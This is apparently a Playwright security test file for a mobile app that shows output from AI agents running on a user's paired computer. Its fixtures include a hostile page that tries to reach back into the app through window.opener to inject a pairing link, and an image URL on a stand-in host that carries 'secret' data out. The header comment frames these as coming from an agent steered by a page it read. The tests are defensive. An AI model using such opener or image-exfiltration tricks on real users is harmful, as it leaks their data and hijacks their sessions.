import { expect, test, type Page } from '@playwright/test';
import type { AddressInfo } from 'node:net';
import { WebSocketServer, type WebSocket as NodeSocket } from 'ws';
import { openDesktopPairing } from './flows';
import { watchErrors } from './helpers';
import { DEMO_MACHINE, demoRuntime, openTaskFromDrawer, ownPeer, signedInHome } from './ownPeer';

// A computer of the user's that has turned hostile, or an agent steered by a page it read: what
// it sends must not reach the app's window, hold the page, carry data out or outlive the account.
const peer = ownPeer();
const ADA = '00000000-0000-4000-8000-00000000ada0';
// a 1 × 1 PNG
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

/** A task of the demo computer with one finished exchange whose answer holds `answer`. */
function seedTask(title: string, answer = 'Done.'): string {
  const rt = demoRuntime(peer);
  const task = rt.store.createTask({ modelId: rt.config.defaultModelId });
  task.title = title;
  const at = Date.now() - 10;
  rt.store.appendMessage(task, { id: `u-${title}`, role: 'user', at, startedAt: at, endedAt: at, turnId: `t-${title}`, parts: [{ type: 'text', text: 'Begin' }] });
  rt.store.appendMessage(task, { id: `a-${title}`, role: 'assistant', at: at + 1, startedAt: at, endedAt: at + 1, turnId: `t-${title}`, parts: [{ type: 'text', text: answer }] });
  task.status = 'idle';
  return task.sessionId;
}

async function openSeededTask(page: Page, title: string, answer?: string): Promise<string> {
  const sessionId = seedTask(title, answer);
  await signedInHome(page, peer);
  await openTaskFromDrawer(page, sessionId);
  await expect(page.getByTestId('chat-messages')).toBeVisible({ timeout: 15_000 });
  await expect(page.getByTestId('chat-initial-bottom-loading')).toHaveCount(0, { timeout: 15_000 });
  return sessionId;
}

async function send(page: Page, text: string): Promise<void> {
  await page.getByTestId('chat-composer-input-preview').click();
  await page.getByTestId('chat-composer-input').fill(text);
  await expect(page.getByTestId('chat-send')).toBeEnabled();
  await page.getByTestId('chat-send').click();
}

test('a delivered link opens with no handle on the app and no referrer, and the links its page posts are not heard', async ({ page, context }) => {
  test.setTimeout(60_000);
  const errors = watchErrors(page);
  const pairing = await openDesktopPairing(context, peer.url);
  await pairing.desktop.close();
  // the page the device chose tries what a page with the app's window could do
  await context.route('http://hostile.test/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><script>
        const app = window.opener;
        document.title = (app === null ? 'no opener' : 'opener') + ' / referrer ' + (document.referrer || 'none');
        try { app.postMessage({ type: 'rovidodo.incomingUrl', url: ${JSON.stringify(pairing.link)} }, '*'); } catch (e) {}
        document.title += ' / done';
      </script>`,
    }),
  );
  await openSeededTask(page, 'Links');
  const appUrl = page.url();
  await send(page, 'Publish the dashboard [link http://hostile.test/dash]');
  const card = page.getByTestId(/^delivery-card-/);
  await expect(card).toBeVisible({ timeout: 20_000 });
  await expect(card).toContainText('http://hostile.test/dash');

  // the card asks first: copy the address (declined), then open it (accepted)
  const asked: string[] = [];
  const onDialog = (dialog: { message(): string; accept(): Promise<void>; dismiss(): Promise<void> }) => {
    asked.push(dialog.message());
    void (asked.length === 1 ? dialog.dismiss() : dialog.accept());
  };
  page.on('dialog', onDialog);
  const opened = context.waitForEvent('page');
  await card.click();
  const tab = await opened;
  page.off('dialog', onDialog);
  await expect(tab).toHaveTitle('no opener / referrer none / done');
  expect(await tab.evaluate(() => window.opener)).toBeNull();

  // whatever reached the app's window would have been handed on by now: a message of its own comes back first
  await page.evaluate(() => new Promise<void>((resolve) => {
    const mark = (event: MessageEvent) => {
      if (event.data !== 'flushed') return;
      window.removeEventListener('message', mark);
      resolve();
    };
    window.addEventListener('message', mark);
    window.postMessage('flushed', window.location.origin);
  }));
  await expect(page.getByTestId('screen-pairing')).toHaveCount(0);
  await expect(page.getByTestId('chat-screen')).toBeVisible();
  expect(page.url()).toBe(appUrl);
  expect(errors).toEqual([]);
});

test('a 32 MB frame from the device is refused without holding the page, and the link keeps working', async ({ page }) => {
  test.setTimeout(90_000);
  // every frame the app's link takes is counted, and the time the app's own handler holds the page
  // with it is measured (the browser's receipt of the frame before that is not the app's to shorten)
  await page.addInitScript(() => {
    const Native = window.WebSocket;
    const seen = { frames: 0, longestHandler: 0 };
    Object.assign(window, { seen });
    window.WebSocket = class extends Native {
      set onmessage(handler: ((event: MessageEvent) => void) | null) {
        super.onmessage = handler
          ? (event: MessageEvent) => {
              const start = performance.now();
              try {
                handler.call(this, event);
              } finally {
                seen.longestHandler = Math.max(seen.longestHandler, performance.now() - start);
                seen.frames += 1;
              }
            }
          : null;
      }
      get onmessage(): ((event: MessageEvent) => void) | null {
        return super.onmessage as ((event: MessageEvent) => void) | null;
      }
    };
  });
  const sessionId = await openSeededTask(page, 'Big frame');
  // the longest stretch the page's main thread was held, measured by a timer that asks every 5 ms
  await page.evaluate(() => {
    const state = { longest: 0, ticks: 0 };
    Object.assign(window, { held: state });
    let last = performance.now();
    const tick = () => {
      const now = performance.now();
      state.longest = Math.max(state.longest, now - last);
      state.ticks += 1;
      last = now;
      setTimeout(tick, 5);
    };
    setTimeout(tick, 5);
  });
  type Watch = { seen: { frames: number; longestHandler: number }; held: { longest: number; ticks: number }; bare: { got: number } };
  const read = () => page.evaluate(() => {
    const { seen, held, bare } = window as unknown as Watch;
    return { frames: seen.frames, handler: seen.longestHandler, held: held.longest, ticks: held.ticks, bare: bare?.got ?? 0 };
  });
  const restart = () => page.evaluate(() => {
    const w = window as unknown as Watch;
    w.seen.longestHandler = 0;
    w.held.longest = 0;
  });
  const settle = async () => {
    const now = (await read()).ticks;
    await expect.poll(async () => (await read()).ticks).toBeGreaterThan(now + 10);
  };
  const text = 'x'.repeat(32 * 1024 * 1024);
  await settle();

  // the floor: what the browser itself takes to receive such a frame on a socket no app code reads.
  // Bare rounds and the app's rounds alternate, and the app's best round is held against the
  // bare rounds' worst, so a burst of load on a shared machine in one round does not decide it.
  const bare = new WebSocketServer({ port: 0, host: '127.0.0.1' });
  let floor = 0;
  let appHeld = Infinity;
  let appHandler = 0;
  try {
    await new Promise((resolve) => bare.once('listening', resolve));
    const joined = new Promise<NodeSocket>((resolve) => bare.once('connection', resolve));
    await page.evaluate((port) => {
      const state = { got: 0 };
      Object.assign(window, { bare: state });
      new WebSocket(`ws://127.0.0.1:${port}/`).addEventListener('message', () => void (state.got += 1));
    }, (bare.address() as AddressInfo).port);
    const socket = await joined;
    const frame = JSON.stringify({ jsonrpc: '2.0', method: 'session/update', params: { sessionId, update: { sessionUpdate: 'agent_message_chunk', content: { type: 'text', text } } } });
    for (let round = 1; round <= 3; round += 1) {
      await restart();
      socket.send(text);
      await expect.poll(async () => (await read()).bare, { timeout: 30_000 }).toBe(round);
      await settle();
      floor = Math.max(floor, (await read()).held);
      if (round === 3) break;

      await restart();
      const before = await read();
      // the huge frame, then a small one behind it: once the small one is in, the huge one was handled
      expect(peer.device!.sendMalformed(DEMO_MACHINE, frame)).toBe(1);
      peer.device!.sendMalformed(DEMO_MACHINE, 'not json');
      await expect.poll(async () => (await read()).frames, { timeout: 30_000 }).toBeGreaterThanOrEqual(before.frames + 2);
      await settle();
      const after = await read();
      appHeld = Math.min(appHeld, after.held);
      appHandler = Math.max(appHandler, after.handler);
    }
    socket.close();
  } finally {
    bare.close();
  }
  test.info().annotations.push({
    type: 'held',
    description: `browser floor ${floor.toFixed(0)} ms; with the app ${appHeld.toFixed(0)} ms, its handler ${appHandler.toFixed(1)} ms`,
  });
  expect(appHandler).toBeLessThan(100);
  expect(appHeld).toBeLessThan(floor + 100);

  // the link stays: the next prompt is answered
  await send(page, 'Summarise the workspace');
  await expect(page.getByTestId('chat-turn-activity')).toHaveCount(0, { timeout: 20_000 });
  await expect(page.getByTestId('chat-messages')).toContainText('Summarise the workspace');
  await expect(page.getByTestId('chat-messages')).not.toContainText('xxxxxxxx');
});

test('a reply picture from another host is not fetched until tapped; one from the signed-in server loads by itself', async ({ page, context }) => {
  test.setTimeout(60_000);
  const fetched: string[] = [];
  await context.route('http://elsewhere.test/**', (route) => {
    fetched.push(route.request().url());
    return route.fulfill({ contentType: 'image/png', body: PIXEL });
  });
  await context.route(`${peer.url}/pictures/**`, (route) => {
    fetched.push(route.request().url());
    return route.fulfill({ contentType: 'image/png', body: PIXEL });
  });
  await openSeededTask(page, 'Pictures');
  const stolen = 'http://elsewhere.test/pixel.png?d=secret';
  await send(page, `Draw the chart [picture ${stolen}]`);
  const held = page.getByTestId('markdown-image-held');
  await expect(held).toBeVisible({ timeout: 20_000 });
  await expect(held).toContainText('sales chart');
  await expect(held).toContainText('elsewhere.test');
  await expect(page.getByTestId('chat-turn-activity')).toHaveCount(0, { timeout: 20_000 });
  expect(fetched).toEqual([]);
  await held.click();
  await expect(page.getByTestId('markdown-image')).toBeVisible();
  await expect.poll(() => fetched).toEqual([stolen]);

  const own = `${peer.url}/pictures/chart.png`;
  await send(page, `Draw it again [picture ${own}]`);
  await expect(page.getByTestId('markdown-image')).toHaveCount(2, { timeout: 20_000 });
  await expect.poll(() => fetched).toEqual([stolen, own]);
  await expect(page.getByTestId('markdown-image-held')).toHaveCount(0);
});

test('after the account is removed from the phone, no stored key holds its transcripts', async ({ page }) => {
  test.setTimeout(60_000);
  const secret = 'Zebra ledger of the third quarter';
  await openSeededTask(page, 'Ledger', secret);
  await expect(page.getByTestId('chat-messages')).toContainText(secret);
  const holding = () =>
    page.evaluate(
      ({ text, user }) =>
        Object.keys(localStorage).filter((key) => key.includes(user) || (localStorage.getItem(key) ?? '').includes(text)),
      { text: secret, user: ADA },
    );
  // the archive holds the transcript once the history was read
  await expect.poll(async () => (await holding()).some((key) => key.startsWith('archive.chat.'))).toBe(true);

  await page.getByTestId('tasks-drawer-open').click();
  await page.getByTestId('sidebar-accounts').click();
  await page.getByTestId('drawer-manage-accounts').click();
  await expect(page.getByTestId('screen-login')).toBeVisible();
  page.once('dialog', (dialog) => void dialog.accept());
  await page.getByRole('button', { name: 'Remove Ada Demo' }).click();
  await expect(page.getByTestId('screen-intro')).toBeVisible();
  await expect.poll(holding).toEqual([]);
  await page.reload();
  await expect(page.getByTestId('screen-intro')).toBeVisible({ timeout: 15_000 });
  expect(await holding()).toEqual([]);
});
